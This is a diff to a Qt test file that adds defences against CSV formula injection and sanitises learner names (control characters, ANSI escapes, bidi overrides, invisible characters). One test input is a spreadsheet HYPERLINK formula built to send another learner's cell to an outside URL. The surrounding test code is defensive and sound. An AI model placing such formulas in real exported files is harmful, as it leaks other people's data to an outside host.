@@ -113,6 +113,9 @@ private slots:
     void dateTimeCarriesItsOffset();
     void csvLine_data();
     void csvLine();
+    void formulasReadAsTextInCalc();
+    void namesShowAsTyped_data();
+    void namesShowAsTyped();
     void recordsReadBackAsWritten_data();
     void recordsReadBackAsWritten();
     void readerRefusesWhatIsNotCsv_data();
@@ -209,6 +212,11 @@ void tst_Results::csvLine_data()
     QTest::newRow("Cyrillic, as UTF-8")
         << QStringList{u"Ъъ"_s} << QByteArray("\xD0\xAA\xD1\x8A\r\n");
     QTest::newRow("one empty field") << QStringList{QString()} << QByteArray("\r\n");
+    QTest::newRow("what starts a formula, after an apostrophe")
+        << QStringList{u"=1+1"_s, u"+7"_s, u"-2"_s, u"@A1"_s, u"\t=1"_s, u"\r=1"_s}
+        << QByteArray("'=1+1,'+7,'-2,'@A1,'\t=1,\"'\r=1\"\r\n");
+    QTest::newRow("the same inside, as it stands")
+        << QStringList{u"a=1"_s, u" =1"_s, u"'=1"_s, u"1-2"_s} << QByteArray("a=1, =1,'=1,1-2\r\n");
 }
 
 void tst_Results::csvLine()
@@ -216,6 +224,50 @@ void tst_Results::csvLine()
     QFETCH(QStringList, fields);
     QFETCH(QByteArray, line);
     QCOMPARE(ResultsRecord::csvLine(fields), line);
+}
+
+// Names that a spreadsheet opened without its import dialog would take for
+// formulas, one of them a link that carries another learner's cell away: as
+// LibreOffice Calc read the line written for them, each cell is text.
+void tst_Results::formulasReadAsTextInCalc()
+{
+    const QStringList names = {
+        u"=1+1"_s,      u"=HYPERLINK(\"https://example.org/?\"&A2;\"Мария\")"_s,
+        u"+2+3"_s,      u"-2+3"_s,
+        u"@SUM(1;2)"_s, u"Иван"_s};
+    const QString calc = QStringLiteral(CALC);
+    QCOMPARE(ResultsRecord::csvLine(names), readFile(calc + u"/names.csv"_s));
+    const std::optional<QList<QStringList>> read =
+        parseCsv(readFile(calc + u"/names-in-calc.csv"_s).replace("\n", "\r\n"));
+    QVERIFY(read && read->size() == 1);
+    QStringList shown;
+    for (const QString &name : names)
+        shown.append(name == u"Иван"_s ? name : u'\'' + name);
+    QCOMPARE(read->first(), shown);
+}
+
+void tst_Results::namesShowAsTyped_data()
+{
+    QTest::addColumn<QString>("typed");
+    QTest::addColumn<QString>("name"); // in the results and on the review
+
+    QTest::newRow("controls") << u"Ив\0а\x1B[31mн\b\x7F"_s << u"Ива[31mн"_s;
+    QTest::newRow("an override that turns the name")
+        << u"\u202EИван\u202C Петров"_s << u"Иван Петров"_s;
+    QTest::newRow("isolates and marks") << u"\u2067Иван\u2069\u200F"_s << u"Иван"_s;
+    QTest::newRow("invisible characters") << u"И\u200Bван\uFEFF\u00AD"_s << u"Иван"_s;
+    QTest::newRow("a tab and line breaks as blanks") << u"\tИван\nПетров\r\n"_s << u"Иван Петров"_s;
+    QTest::newRow("accents kept") << u"Йо\u0301рдан"_s << u"Йо\u0301рдан"_s;
+    QTest::newRow("nothing but controls") << u"\u202E\0\u200B"_s << QString();
+}
+
+void tst_Results::namesShowAsTyped()
+{
+    QFETCH(QString, typed);
+    QFETCH(QString, name);
+
+    const ResultsRecord record(graded(smallTest(), {0, -1, 3, 0}), typed, QString());
+    QCOMPARE(record.fields().value(1), name);
 }
 
 void tst_Results::recordsReadBackAsWritten_data()
@@ -228,9 +280,9 @@ void tst_Results::recordsReadBackAsWritten_data()
     QTest::newRow("commas") << u"Петрова, Мария"_s << u"Тест 1, част 2"_s << u"/a,b/q.gift"_s;
     QTest::newRow("quotes") << u"\"Мими\""_s << u"Тест „Триъгълници“ и \"кавички\""_s
                             << u"/\"/q.gift"_s;
-    QTest::newRow("line breaks") << u"Мария\nИванова"_s << u"Ред 1\r\nРед 2"_s
+    QTest::newRow("line breaks") << u"Мария Иванова"_s << u"Ред 1\r\nРед 2"_s
                                  << u"/нов\nред/questions.gift"_s;
-    QTest::newRow("all at once") << u" \",\r\n\" "_s << u",,\"\"\r\r\n\n"_s << u"\""_s;
+    QTest::newRow("all at once") << u"\",,\"\""_s << u",,\"\"\r\r\n\n"_s << u"\""_s;
 }
 
 void tst_Results::recordsReadBackAsWritten()
